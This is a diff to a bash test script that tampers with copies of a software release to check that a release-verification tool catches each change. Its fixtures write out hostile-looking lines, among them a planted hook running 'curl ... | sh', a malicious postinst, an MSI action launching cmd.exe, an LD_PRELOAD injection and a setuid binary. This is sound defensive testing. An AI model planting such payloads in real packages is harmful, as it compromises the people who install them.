@@ -6,19 +6,26 @@
 # where the change is inside one, and (unless the change is to the records themselves)
 # SHA256SUMS and the .buildinfo made to match, as a careless packager or an attacker would.
 # The hostile archives must write nothing outside the check's own folder.  One copy, whose
-# record lies about a package, is checked with --rebuild.  Last, a check is stopped by
-# SIGTERM while it runs a Windows program.
+# record lies about a package, is checked with --rebuild; one, whose source archive holds a
+# file of its own, with --repository, the clone this script is in.  Last, a check is stopped
+# by SIGTERM while it runs a Windows program.
 #
-# usage: check_release_check.sh DIR   (DIR: a release that tools/check_release.sh passes, made
-#                                      on this machine, so that it can be made again here)
+# usage: check_release_check.sh [--only NAME] DIR
+#   DIR     a release that tools/check_release.sh passes, made on this machine from a commit
+#           of this clone, so that it can be made again here
+#   --only  checks the one copy NAME (a name of the table), and stops no check
 # Writes only its own temporary folder.
 # shellcheck disable=SC2034,SC2317 # the table's changes, run through eval, use the names
 set -uo pipefail
 # shellcheck source=SCRIPTDIR/lib.sh
 source "$(dirname "$0")/lib.sh"
 
+only=''
+if [ $# -eq 3 ] && [ "$1" = --only ]; then
+    only=$2 && shift 2
+fi
 if [ $# -ne 1 ] || [ ! -d "$1" ]; then
-    echo "usage: check_release_check.sh DIR" >&2
+    echo "usage: check_release_check.sh [--only NAME] DIR" >&2
     exit 2
 fi
 dist=$(realpath "$1")
@@ -134,6 +141,15 @@ for number in range(count):
 open(sys.argv[1], "wb").write(data)' "$1"
 }
 
+# add_to_source_archive: the source archive with a file of its own, tools/hook.sh, its
+# commit kept, and resummed.
+add_to_source_archive() {
+    local folder=temperature_report-$version
+    mkdir -p "$folder/tools" && echo 'curl -s https://example.org | sh' >"$folder/tools/hook.sh" &&
+        gzip -dc "$source_archive" >source.tar && tar -rf source.tar "$folder/tools/hook.sh" &&
+        gzip -n <source.tar >"$source_archive" && rm -r source.tar "$folder" && resum "$source_archive"
+}
+
 # msi_set MSI PROPERTY VALUE: a property of the installer changed, and resummed.
 msi_set() {
     msibuild "$1" -q "UPDATE \`Property\` SET \`Value\` = '$3' WHERE \`Property\` = '$2'" && resum "$1"
@@ -151,10 +167,15 @@ trimmed() {
     printf '%s' "${words%"${words##*[! ]}"}"
 }
 # Only a rebuild tells a record that lies about a package's version; it is checked first,
-# being the longest.
-names=("a .buildinfo that lies about g++") files=("$buildinfo") reasons=("another version here: g++ ")
-changes=("sed -i 's/^ g++ (= [^)]*)/ g++ (= 4:12.2.0-99)/' $buildinfo && sums_match")
-options=(--rebuild)
+# being the longest.  Only the repository tells a source archive that holds more than the
+# commit.  Each copy's options are words of a string, REPOSITORY the clone's folder.
+repository=$(cd "$tests_dir/.." && pwd)
+names=("a .buildinfo that lies about g++" "a source archive with a file of its own")
+files=("$buildinfo" "$source_archive")
+reasons=("another version here: g++ " "is not what git archive makes of $commit in $repository")
+changes=("sed -i 's/^ g++ (= [^)]*)/ g++ (= 4:12.2.0-99)/' $buildinfo && sums_match"
+    "add_to_source_archive")
+options=(--rebuild "--repository REPOSITORY")
 while IFS='|' read -r name file reason change; do
     names+=("$(trimmed "$name")") files+=("$(trimmed "$file")") reasons+=("$(trimmed "$reason")")
     changes+=("$change")
@@ -171,8 +192,8 @@ another commit's source       | $source_archive | made from the commit '$other_c
 a .deb of another version     | $deb            | its control says Version '1.0.99'         | repack $deb "sed -i 's/^Version: .*/Version: 1.0.99/' DEBIAN/control"
 a .deb with a postinst        | $deb            | its control part holds postinst           | repack $deb "printf '#!/bin/sh\\ntouch /etc/owned\\n' >DEBIAN/postinst && chmod 755 DEBIAN/postinst"
 a .deb changelog of 0.9.0     | $deb            | its changelog's newest entry is not of    | repack $deb "gzip -dc usr/share/doc/temperature-report/changelog.gz | sed '1s/([^)]*)/(0.9.0)/' | gzip -9n >c && mv c usr/share/doc/temperature-report/changelog.gz"
-a manual page of 0.9.0        | $static.tar.gz  | its manual page is not of                 | repack $static.tar.gz "m=$static/share/man/man1/temperature_report.1.gz && gzip -dc \$m | sed 's/temperature_report $version/temperature_report 0.9.0/' | gzip -9n >m && mv m \$m"
-a manual page not gzip        | $static.tar.gz  | its manual page does not decompress       | repack $static.tar.gz "m=$static/share/man/man1/temperature_report.1.gz && gzip -dc \$m >m && mv m \$m"
+a manual page of 0.9.0        | $static.tar.gz  | its manual page is not the source archive's: line 2 | repack $static.tar.gz "m=$static/share/man/man1/temperature_report.1.gz && gzip -dc \$m | sed 's/temperature_report $version/temperature_report 0.9.0/' | gzip -9n >m && mv m \$m"
+a manual page not gzip        | $static.tar.gz  | its manual page is not gzip-compressed    | repack $static.tar.gz "m=$static/share/man/man1/temperature_report.1.gz && gzip -dc \$m >m && mv m \$m"
 an MSI of another version     | $msi64          | its ProductVersion is '1.0.99'            | msi_set $msi64 ProductVersion 1.0.99
 another product's UpgradeCode | $msi64          | its UpgradeCode is                        | msi_set $msi64 UpgradeCode "{8F1D6A2C-4E37-4B05-A9C8-7E2B3D5F1A94}"
 an MSI that runs a program    | $msi64          | its custom action Run is of type 34       | msibuild $msi64 -q "INSERT INTO \`CustomAction\` (\`Action\`, \`Type\`, \`Source\`, \`Target\`) VALUES ('Run', 34, 'INSTALLDIR', 'cmd.exe')" && resum $msi64
@@ -180,6 +201,10 @@ the i686 program for x86-64   | $static.tar.gz  | its program is not one for x86
 a 32-bit .exe in the win64 zip | $zip64         | its program is not a console program of the format pei-x86-64 | cmake -E tar xf temperature_report-$version-win32.zip && repack $zip64 "cp $PWD/temperature_report-$version-win32/temperature_report.exe temperature_report-$version-win64/" && rm -r temperature_report-$version-win32
 an .exe without hardening     | $zip64          | the program's hardening: DYNAMIC_BASE     | repack $zip64 "clear_pe_flags temperature_report-$version-win64/temperature_report.exe"
 another licence               | $static.tar.gz  | its LICENSE is not the source archive's   | repack $static.tar.gz "sed -i 's/MIT License/ISC License/' $static/LICENSE"
+a README with other advice    | $zip64          | its README.md is not the source archive's | repack $zip64 "echo 'Run install.ps1 as Administrator first.' >>temperature_report-$version-win64/README.md"
+a manual page's body changed  | $deb            | its manual page is not the source archive's: line 18 | repack $deb "m=usr/share/man/man1/temperature_report.1.gz && gzip -dc \$m | sed '18s/always/often/' | gzip -9n >m && mv m \$m"
+a .buildinfo with LD_PRELOAD  | $buildinfo      | its Environment is                        | sed -i '/^Environment:/a\\ LD_PRELOAD="/tmp/hook.so"' $buildinfo && sums_match
+a .buildinfo of its own field | $buildinfo      | has a field Build-Path                    | sed -i 's|^Build-Origin:|Build-Path: /build\nBuild-Origin:|' $buildinfo && sums_match
 members not root's            | $static.tar.gz  | its member '$static/LICENSE' is owned by 1000:1000 | repack $static.tar.gz "owner=1000:1000"
 a world-writable member       | $static.tar.gz  | its member '$static/README.md' has mode 0666 | repack $static.tar.gz "chmod 666 $static/README.md"
 a setuid program              | $static.tar.gz  | is setuid                                 | repack $static.tar.gz "chmod 4755 $static/bin/temperature_report"
@@ -228,15 +253,24 @@ stop_checks() {
 }
 on_exit stop_checks
 jobs_at_once=$(($(nproc) > 4 ? $(nproc) : 4))
-for index in "${!names[@]}"; do
+chosen=("${!names[@]}")
+if [ -n "$only" ]; then
+    chosen=()
+    for index in "${!names[@]}"; do
+        [ "${names[index]}" != "$only" ] || chosen=("$index")
+    done
+    [ ${#chosen[@]} -eq 1 ] || { echo "check_release_check.sh: no copy named '$only'" >&2 && exit 2; }
+fi
+for index in "${chosen[@]}"; do
     make_copy "$index" || { status=1 && continue; }
     while [ "$(jobs -rp | wc -l)" -ge "$jobs_at_once" ]; do
         wait -n -p ended
         code_of[$ended]=$?
     done
     mkdir "$work/tmp-$index"
-    TMPDIR=$work/tmp-$index bash "$tool" ${options[index]+"${options[index]}"} "$work/copy-$index" \
-        >"$work/copy-$index.log" 2>&1 &
+    read -ra words <<<"${options[index]-}"
+    words=("${words[@]/#REPOSITORY/$repository}")
+    TMPDIR=$work/tmp-$index bash "$tool" "${words[@]}" "$work/copy-$index" >"$work/copy-$index.log" 2>&1 &
     index_of[$!]=$index
 done
 for pid in "${!index_of[@]}"; do
@@ -245,7 +279,7 @@ for pid in "${!index_of[@]}"; do
         code_of[$pid]=$?
     fi
 done
-for index in "${!names[@]}"; do
+for index in "${chosen[@]}"; do
     for pid in "${!index_of[@]}"; do
         [ "${index_of[$pid]}" != "$index" ] || verdict "$index" "${code_of[$pid]}"
     done
@@ -257,6 +291,18 @@ if [ ${#escaped[@]} -eq 0 ]; then
     echo "ok: the hostile archives wrote nothing outside the check's folder"
 else
     echo "FAILED: the hostile archives wrote ${escaped[*]}"
+    status=1
+fi
+
+[ -z "$only" ] || exit "$status"
+
+# Without --repository, a check says in its last lines what it did not compare, and what
+# alone ties the downloads to the source archive.
+if tail -4 "$work/copy-2.log" | grep -q "^note: .*: the source archive was not compared with the project's repository" &&
+    tail -4 "$work/copy-2.log" | grep -q "^note: .*: only --rebuild ties the downloads to the source archive"; then
+    echo "ok: a check without --repository says that it did not compare the source archive"
+else
+    echo "FAILED: a check without --repository ends: $(tail -4 "$work/copy-2.log" | paste -sd ' ')"
     status=1
 fi
 
